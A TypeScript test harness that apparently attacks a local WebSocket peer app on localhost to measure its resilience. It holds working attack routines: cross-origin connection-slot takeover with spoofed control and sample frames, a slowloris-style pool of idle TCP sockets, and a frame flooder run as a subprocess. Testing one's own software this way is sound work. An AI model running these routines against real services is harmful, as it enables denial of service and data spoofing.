import { spawn } from "node:child_process";
import { connect, type Socket } from "node:net";
import { mkdtemp, rm } from "node:fs/promises";
import { tmpdir } from "node:os";
import path from "node:path";
import type { WebSocket } from "ws";
import { rssMB, startPeer, stopPeer } from "./AttackedPeer";
import { dashboard, FOREIGN, HOST, http, meanwhile, OWN, sleep, target, ws } from "./client";
import { say } from "./findings";
import { hello, samplesFrame } from "./frames";

export async function takeover(appDir: string): Promise<void> {
  const peer = await startPeer(appDir);
  say("## 1. Slots taken from another origin");
  const board = await dashboard();
  const tries = await Promise.all([
    ...Array.from({ length: 64 }, () => ws("/", { origin: FOREIGN })),
    ...Array.from({ length: 16 }, () => ws("/samples", { origin: FOREIGN })),
  ]);
  const held = tries.filter((t): t is WebSocket => typeof t !== "number");
  say(`foreign origin: ${held.length} of 80 sockets opened (64 on /, 16 on /samples)`);
  for (const socket of held.slice(0, 64)) {
    if (socket.url.endsWith("/samples")) continue;
    socket.send('{"id":"attacker"}');
    socket.send('{"id":"attacker", "frequency":123456}');
  }
  for (const socket of held.filter((s) => s.url.endsWith("/samples")).slice(0, 1)) {
    socket.send(hello({ device: "attacker" }));
    for (let i = 0; i < 200; i++) socket.send(samplesFrame(i * 1000, 1000, [6, 6, 6]));
  }
  await sleep(1500);
  const app = await ws("/", { origin: OWN });
  say(`the app's control connection: ${typeof app === "number" ? `refused ${app}` : "open"}`);
  if (typeof app !== "number") {
    app.send(`{"id":"${HOST}"}`);
    app.send(`{"id":"${HOST}", "frequency":10}`);
  }
  const phone = await ws("/samples", { origin: OWN });
  say(`the app's sample stream: ${typeof phone === "number" ? `refused ${phone}` : "open"}`);
  if (typeof phone !== "number") {
    phone.send(hello({ device: HOST }));
    phone.send(samplesFrame(0, 100));
  }
  await sleep(1000);
  const control = (board.last("control") as { control: { id: string; frequency: number } | null } | undefined)?.control;
  say(`dashboard shows as the app: ID ${control?.id ?? "(none)"}, ${control?.frequency ?? "–"} Hz`);
  const csv = (await http("/samples.csv")).body.split("\r\n").filter(Boolean).slice(1);
  say(`CSV: ${csv.filter((line) => line.endsWith(",6,6,6")).length} of ${csv.length} rows the attacker's`);
  for (const socket of held) socket.terminate();
  if (typeof app !== "number") app.terminate();
  if (typeof phone !== "number") phone.terminate();

  // Programs (no Origin) that never shake hands, from three addresses.
  const idle = await Promise.all(
    Array.from({ length: 64 }, (_, i) => ws("/", {}, ["127.0.0.117", "127.0.0.118", "127.0.0.119"][i % 3])),
  );
  say(
    `idle programs from 3 addresses: ${idle.filter((s) => typeof s !== "number").length} of 64 control sockets opened`,
  );
  await sleep(1000);
  const late = await ws("/", { origin: OWN });
  say(`the app 1 s later: ${typeof late === "number" ? `refused ${late}` : "open"}`);
  for (const socket of idle) if (typeof socket !== "number") socket.terminate();
  if (typeof late !== "number") late.terminate();
  board.socket.terminate();
  await stopPeer(peer);
}

/** Holds `count` TCP connections from one address that never send a byte, opening a new one as each closes. */
function idleSockets(count: number, from: string): { stop: () => void; closed: () => number } {
  let stopped = false;
  let closed = 0;
  const open = new Set<Socket>();
  const one = (): void => {
    if (stopped) return;
    const socket = connect({ host: HOST, port: 8080, localAddress: from });
    open.add(socket);
    socket.on("error", () => {});
    socket.on("close", () => {
      open.delete(socket);
      closed++;
      // Not at once: a refused socket would spin.
      setTimeout(one, 100);
    });
  };
  for (let i = 0; i < count; i++) one();
  return {
    stop: () => {
      stopped = true;
      for (const socket of open) socket.destroy();
    },
    closed: () => closed,
  };
}

export async function idle(appDir: string): Promise<void> {
  say("## 5. Idle TCP sockets from one host");
  const certDir = await mkdtemp(path.join(tmpdir(), "attacks-cert-"));
  try {
    for (const secure of [false, true]) {
      target.tls = secure;
      const peer = await startPeer(appDir, secure ? ["--tls"] : [], { XDG_CONFIG_HOME: certDir });
      const board = await dashboard();
      await meanwhile(`${secure ? "TLS, " : ""}no attack`, 3);
      const attack = idleSockets(256, "127.0.0.117");
      await sleep(1000);
      await meanwhile(`${secure ? "TLS, " : ""}256 idle sockets from one host, each reopened as it closes, 20 s`, 20);
      say(`  the peer closed ${attack.closed()} idle sockets meanwhile; ${rssMB(peer)} MB`);
      attack.stop();
      board.socket.terminate();
      await stopPeer(peer);
    }
  } finally {
    target.tls = false;
    await rm(certDir, { recursive: true, force: true });
  }
}

/** The flooding client, run as a process of its own so the figures are the peer's, not this script's. */
const FLOODER = `
const { WebSocket } = require("ws");
const [host, from, seconds] = process.argv.slice(1);
const end = Date.now() + Number(seconds) * 1000;
let frames = 0;
for (let c = 0; c < 4; c++) {
  const socket = new WebSocket("ws://" + host + ":8080/", { localAddress: from, perMessageDeflate: false });
  socket.on("error", () => {});
  socket.on("open", () => {
    socket.send('{"id":"10.9.9.' + c + '"}');
    const pump = () => {
      while (socket.readyState === 1 && socket.bufferedAmount < 1 << 20 && Date.now() < end) {
        socket.send('{"id":"10.9.9.' + c + '","frequency":' + (frames++ % 1000 + 1) + "}");
      }
      if (Date.now() < end && socket.readyState === 1) setImmediate(pump);
      else socket.terminate();
    };
    pump();
  });
}
setTimeout(() => { console.log(frames); process.exit(0); }, Number(seconds) * 1000 + 500);
`;

export async function flood(appDir: string): Promise<void> {
  say("## 9. Small control frames as fast as they go");
  const peer = await startPeer(appDir);
  const board = await dashboard();
  await meanwhile("no attack", 3);
  const flooder = spawn(process.execPath, ["-e", FLOODER, HOST, "127.0.0.117", "20"], {
    stdio: ["ignore", "pipe", "ignore"],
  });
  let out = "";
  flooder.stdout!.on("data", (chunk: Buffer) => (out += String(chunk)));
  await sleep(2000);
  await meanwhile("4 control connections from one host sending frequency frames", 10);
  await new Promise((resolve) => flooder.once("exit", resolve));
  say(`  the flooder wrote ${Number(out.trim()).toLocaleString("en")} frames in 20 s; ${rssMB(peer)} MB`);
  board.socket.terminate();
  await stopPeer(peer);
}
